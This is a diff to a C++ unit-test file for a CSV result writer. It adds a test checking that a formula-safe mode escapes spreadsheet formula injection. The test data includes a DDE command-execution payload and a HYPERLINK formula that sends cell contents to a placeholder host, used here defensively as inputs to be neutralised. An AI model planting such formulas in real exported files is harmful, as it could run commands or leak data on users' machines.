@@ -24,6 +24,7 @@
 #include <gtest/gtest.h>
 
 #include "collect/collect_error.h"
+#include "collect/result_table.h"
 #include "tests/test_support.h"
 
 #ifndef LOGCOLLECTOR_SANITIZED
@@ -185,6 +186,38 @@ TEST(WriteResultFileTest, WritesRowsWithCrLf) {
   WriteResultFile(dir / "empty.csv", Rows{});
   EXPECT_EQ(ReadFile(dir / "empty.csv"), "");
   EXPECT_EQ(FolderEntries(dir.path()), (Rows{"empty.csv", "table.csv"}));
+}
+
+// Texts a spreadsheet would run as formulas get a "'" within their
+// quotes; numbers and every other field keep their bytes.
+TEST(WriteResultFileTest, FormulaSafeFieldsGuardTexts) {
+  struct Case {
+    const char* what;
+    std::string row, guarded;
+  } cases[] = {
+      {"header names",
+       HeaderRow({"=cmd|' /C calc'!A0", "-Rail", "Rail -5V", "@x", "\"=quoted\""}),
+       R"t("Date","CSN#","'=cmd|' /C calc'!A0","'-Rail","Rail -5V","'@x","""=quoted""")t"},
+      {"a date and a CSN",
+       DataRow("=NOW()", R"t(=HYPERLINK("http://x/"&A1,"click"))t", {}),
+       R"t("'=NOW()","'=HYPERLINK(""http://x/""&A1,""click"")")t"},
+      {"numbers stay",
+       DataRow("2024-03-07", "K1", {"-1.5", "+5", "-2E-3", "+.5", "-7.", "-1,5", "5.0", ""}),
+       R"t(2024-03-07,"K1",-1.5,+5,-2E-3,+.5,-7.,"-1,5",5.0,)t"},
+      {"texts that start a formula",
+       DataRow("", "-K1", {"=2*3", "-", "+5V", "@SUM(A1)", "\t=1", "\r=1", "-1e", "--1"}),
+       ",\"'-K1\",\"'=2*3\",\"'-\",\"'+5V\",\"'@SUM(A1)\",\"'\t=1\",\"'\r=1\",\"'-1e\",\"'--1\""},
+      {"texts that do not", DataRow("a=b", "", {" =1", "1-2", "'=x", "\"=x\""}),
+       R"t(a=b,"", =1,1-2,'=x,"""=x""")t"},
+  };
+  for (const Case& c : cases) {
+    TempDir dir;
+    WriteResultFile(dir / "safe.csv", Rows{c.row}, CsvFields::kFormulaSafe);
+    EXPECT_EQ(ReadFile(dir / "safe.csv"), c.guarded + "\r\n") << c.what;
+    // Without the option the table is exactly the rows.
+    WriteResultFile(dir / "exact.csv", Rows{c.row});
+    EXPECT_EQ(ReadFile(dir / "exact.csv"), c.row + "\r\n") << c.what;
+  }
 }
 
 #ifndef _WIN32  // permission bits
